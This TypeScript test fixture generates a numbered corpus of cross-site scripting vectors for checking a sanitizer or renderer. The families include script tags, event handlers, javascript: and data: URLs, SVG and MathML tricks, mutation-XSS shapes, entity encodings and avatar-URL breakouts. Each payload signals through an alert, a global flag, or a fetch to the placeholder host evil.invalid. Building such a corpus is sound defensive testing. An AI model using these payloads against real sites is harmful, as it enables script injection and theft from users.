// Markup and addresses that try to run code once shown. Each vector's code reports its own number
// through one of three channels: a dialog, the global flag `__pwned`, or a request to the host
// EVIL_HOST, so a run names exactly which vector got through.

export const EVIL_HOST = 'evil.invalid';

/**
 * One ready-made test input. XSS_VECTORS builds it by giving a template from FAMILIES the code for
 * its number, so the first one has n 1, family 'script tag' and text
 * `<script>window.__pwned=1</script>`.
 */
export interface Vector {
  /**
   * The 1-based position in the corpus, and also the number the vector's code reports, so a
   * dialog, flag or request leads straight back to this entry. A template added in the middle
   * shifts the numbers after it, and with them the channel each of those vectors uses.
   */
  readonly n: number;
  /**
   * The key in FAMILIES under which the template stands; it tells which kind of trick a numbered
   * vector belongs to.
   */
  readonly family: string;
  /**
   * The finished input, to be used exactly as it stands. It need not be well-formed markup: some
   * are bare addresses, some lack a closing tag or quote, and some hold escapes still to be
   * decoded.
   */
  readonly text: string;
}

/** The code a vector tries to run, quote-free so it fits any attribute. */
function code(n: number): string {
  // Numbers run on without gaps, so the remainder rotates the channels: 1 sets the flag, 2 sends a
  // request, 3 opens a dialog, 4 sets the flag again. A family of three or more templates
  // therefore tries all three. Whatever a branch returns must also hold no space and no `>`, since
  // many templates put it in an unquoted attribute, which would end there and cut the code short.
  switch (n % 3) {
    case 0:
      return `alert(${n})`;
    case 1:
      return `window.__pwned=${n}`;
    default:
      // The backticks stand in for quotes in the script that runs. The address has no scheme, so
      // it takes the page's own, and the path carries the number: vector 2 asks for
      // `//evil.invalid/2`. The `.invalid` ending is reserved and never resolves, so the sign to
      // look for is the attempted request, not an answer.
      return `fetch(\`//${EVIL_HOST}/${n}\`)`;
  }
}

/**
 * Writes each character as a hexadecimal HTML reference, so `j` (code 0x6a) becomes `&#x6a;` and
 * `javascript:` no longer appears literally in the text, though an HTML parser decodes it back
 * inside an attribute value. It reads one UTF-16 unit per character, which is enough for the plain
 * ASCII passed here.
 */
const entities = (text: string): string =>
  [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('');
/**
 * Encodes the UTF-8 bytes for `data:` addresses marked `;base64`. The script tag inside is then
 * not readable in the vector's text: `<script>` alone would become `PHNjcmlwdD4=`. Buffer belongs
 * to Node, so this runs in the test process, not in the page.
 */
const base64 = (text: string): string => Buffer.from(text).toString('base64');

type Template = (p: string, n: number) => string;

const FAMILIES: Record<string, Template[]> = {
  'script tag': [
    (p) => `<script>${p}</script>`,
    (p) => `<SCRIPT>${p}</SCRIPT>`,
    (p) => `<script/x>${p}</script>`,
    (p) => `<script type=module>${p}</script>`,
    (p) => `"><script>${p}</script>`,
    (p) => `</title></textarea><script>${p}</script>`,
    (p) => `<script>${p}//`,
    (p) => `<scr<script>ipt>${p}</scr</script>ipt>`,
    (p) => `<<script>${p}//<</script>`,
    (p) => `<script src="data:text/javascript,${p}"></script>`,
    (p) => `<script\ttype="text/javascript">${p}</script>`,
    (p) => `<script>/*</script>*/${p}</script>`,
  ],
  'event handler': [
    (p) => `<img src=x onerror=${p}>`,
    (p) => `<img src="x" onerror="${p}">`,
    (p) => `<img/src/onerror=${p}>`,
    (p) => `<IMG SRC=x OnErRoR=${p}>`,
    (p) => `<svg onload=${p}>`,
    (p) => `<body onload=${p}>`,
    (p) => `<div onmouseover=${p}>hover me</div>`,
    (p) => `<input autofocus onfocus=${p}>`,
    (p) => `<details open ontoggle=${p}>`,
    (p) => `<video><source onerror=${p}></video>`,
    (p) => `<audio src=x onerror=${p}>`,
    (p) => `<iframe onload=${p}></iframe>`,
    (p) => `<marquee onstart=${p}>moving</marquee>`,
    (p) => `<select autofocus onfocus=${p}></select>`,
    (p) => `<img src=x onerror\n=${p}>`,
    (p) => `<object data=x onerror=${p}></object>`,
    (p) => `<style onload=${p}></style>`,
    (p) => `<div style="animation:x 1s" onanimationstart=${p}>a</div>`,
    (p) => `<image src=x onerror=${p}>`,
    (p) => `<x contenteditable autofocus onfocus=${p}>x</x>`,
    (p) => `<img src='x'onerror='${p}'>`,
    (p) => `<a onpointerenter=${p}>point</a>`,
  ],
  'javascript: address': [
    (p) => `javascript:${p}`,
    (p) => `<a href="javascript:${p}">link</a>`,
    (p) => `<a href="JaVaScRiPt:${p}">link</a>`,
    (p) => `<a href="  javascript:${p}">link</a>`,
    (p) => `<a href="java&#x09;script:${p}">link</a>`,
    (p) => `<a href="&#106;avascript:${p}">link</a>`,
    (p) => `<a href="javascript&colon;${p}">link</a>`,
    (p) => `<iframe src="javascript:${p}"></iframe>`,
    (p) => `<form action="javascript:${p}"><button>go</button></form>`,
    (p) => `<button formaction="javascript:${p}">go</button>`,
    (p) => `<embed src="javascript:${p}">`,
    (p) => `<area href=javascript:${p}>`,
    (p) => `<base href="javascript:${p}//">`,
    (p) => `<meta http-equiv="refresh" content="0;url=javascript:${p}">`,
    (p) => `<div style="background:url(javascript:${p})">bg</div>`,
  ],
  'data: address': [
    (p) => `data:text/html,<script>${p}</script>`,
    (p) => `data:text/html;base64,${base64(`<script>${p}</script>`)}`,
    (p) => `<iframe src="data:text/html,<script>${p}</script>"></iframe>`,
    (p) => `<object data="data:text/html;base64,${base64(`<script>${p}</script>`)}"></object>`,
    (p) => `<a href="data:text/html,<script>${p}</script>">link</a>`,
    (p) =>
      `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${p}'/>">`,
    (p) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${p}'/>">`,
    (p) => `<script src="data:,${p}"></script>`,
    (p) => `<meta http-equiv=refresh content="0;url=data:text/html,<script>${p}</script>">`,
  ],
  svg: [
    (p) => `<svg><script>${p}</script></svg>`,
    (p) => `<svg><script href="data:,${p}"/></svg>`,
    (p) => `<svg><a xlink:href="javascript:${p}"><text y=20>link</text></a></svg>`,
    (p) => `<svg><animate onbegin=${p} attributeName=x dur=1s>`,
    (p) =>
      `<svg><a><animate attributeName=href values=javascript:${p} /><text y=20>link</text></a></svg>`,
    (p) => `<svg><foreignObject><img src=x onerror=${p}></foreignObject></svg>`,
    (p) => `<svg><image href=x onerror=${p} /></svg>`,
    (p) => `<svg><style><img src=x onerror=${p}></style></svg>`,
    (p) => `<svg><title><img src=x onerror=${p}></title></svg>`,
    (p) => `<svg/onload=${p}>`,
    (p) => `<svg><desc><img src=x onerror=${p}></desc></svg>`,
    (p) => `<svg><set attributeName=onmouseover to=${p} /></svg>`,
  ],
  mathml: [
    (p) => `<math><mtext><table><mglyph><style><img src=x onerror=${p}>`,
    (p) => `<math><maction actiontype=statusline xlink:href=javascript:${p}>x</maction></math>`,
    (p) => `<math><a xlink:href=javascript:${p}>link</a></math>`,
    (p) => `<math href="javascript:${p}">link</math>`,
    (p) => `<math><mtext><img src=x onerror=${p}></mtext></math>`,
    (p) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror=${p}></annotation-xml></math>`,
    (p) => `<math><style><img src=x onerror=${p}></style></math>`,
    (p) =>
      `<math><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${p} src=1>"></math>`,
  ],
  'mutation shape': [
    (p) => `<noscript><p title="</noscript><img src=x onerror=${p}>"></noscript>`,
    (p) => `<template><img src=x onerror=${p}></template>`,
    (p) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${p}>`,
    (p) => `<svg></p><style><a id="</style><img src=1 onerror=${p}>">`,
    (p) => `<p id="<img src=x onerror=${p}>">attribute</p>`,
    (p) => `<xmp><img src=x onerror=${p}></xmp>`,
    (p) => `<noembed><img title="</noembed><img src=x onerror=${p}>"></noembed>`,
    (p) => `<noframes><img title="</noframes><img src=x onerror=${p}>"></noframes>`,
    (p) => `<textarea><img title="</textarea><img src=x onerror=${p}>"></textarea>`,
    (p) => `<style><img title="</style><img src=x onerror=${p}>"></style>`,
    (p) => `<title><img title="</title><img src=x onerror=${p}>"></title>`,
    (p) => `<!--<img src="--><img src=x onerror=${p}//">`,
    (p) => `<plaintext><img src=x onerror=${p}>`,
    (p) => `<table><td><svg><img src=x onerror=${p}></table>`,
  ],
  'broken markup': [
    (p) => `<img src=x onerror=${p}`,
    (p) => `<img src="x" onerror="${p}"`,
    (p) => `<<img src=x onerror=${p}>>`,
    (p) => `<img """><script>${p}</script>">`,
    (p) => `</p></div></ion-item><img src=x onerror=${p}>`,
    (p) => `<b <img src=x onerror=${p}>>`,
    (p) => `<div><img src=x onerror=${p}></span></td>`,
    (p) => `<!--><img src=x onerror=${p}>-->`,
    (p) => `<? <img src=x onerror=${p}> ?>`,
    (p) => `<![CDATA[<img src=x onerror=${p}>]]>`,
    (p) => `<a href=">"onmouseover=${p}>link</a>`,
    (p) => `<img src=x:x onerror=${p}//`,
  ],
  'entity trick': [
    (p) => `&lt;img src=x onerror=${p}&gt;`,
    (p) => `&#60;img src=x onerror=${p}&#62;`,
    (p) => `&#x3c;script&#x3e;${p}&#x3c;/script&#x3e;`,
    (p) => `<img src=x onerror="${entities(p)}">`,
    (p) => `<a href="${entities('javascript:')}${p}">link</a>`,
    (p) => `<a href="javascript&#58;${p}">link</a>`,
    (p) => `<a href="jav&#x0A;ascript:${p}">link</a>`,
    (p) => `\\u003cimg src=x onerror=${p}\\u003e`,
    (p) => `%3Cimg%20src=x%20onerror=${p}%3E`,
    (_p, n) => `<img src=x onerror=\\u0061lert(${n})>`,
    (p) => `&amp;lt;script&amp;gt;${p}&amp;lt;/script&amp;gt;`,
    (p) => `<img src=x onerror=&#x22;${p}>`,
  ],
  'avatar address': [
    (p) => `https://avatars.pickboard.app/a.png" onerror="${p}`,
    (p) => `https://avatars.pickboard.app/a.png'><img src=x onerror=${p}>`,
    (p) => `https://avatars.pickboard.app/<svg onload=${p}>.png`,
  ],
  'style and links': [
    (p) => `<style>@import "javascript:${p}";</style>`,
    (p) => `<link rel=stylesheet href="javascript:${p}">`,
    (p) => `<div style="width:expression(${p})">css</div>`,
    (p) => `<link rel=import href="data:text/html,<script>${p}</script>">`,
  ],
};

/** The whole corpus, numbered from 1. */
export const XSS_VECTORS: readonly Vector[] = Object.entries(FAMILIES)
  .flatMap(([family, templates]) => templates.map((template) => ({ family, template })))
  .map(({ family, template }, i) => ({ n: i + 1, family, text: template(code(i + 1), i + 1) }));

/** Splits the corpus into `count` batches of nearly equal size. */
export function batches(count: number): Vector[][] {
  // The callback makes a new array for each batch; a single shared one would collect the vectors
  // of them all.
  const out: Vector[][] = Array.from({ length: count }, () => []);
  // Deals the vectors out in turn, which spreads each family over the batches: with a count of 4,
  // the first batch gets 1, 5, 9 and so on, and sizes differ by one at most. A count above the
  // corpus size leaves the last batches empty. With a count of 0 the index is NaN, the optional
  // call skips every vector, and the result is an empty list.
  XSS_VECTORS.forEach((vector, i) => out[i % count]?.push(vector));
  return out;
}
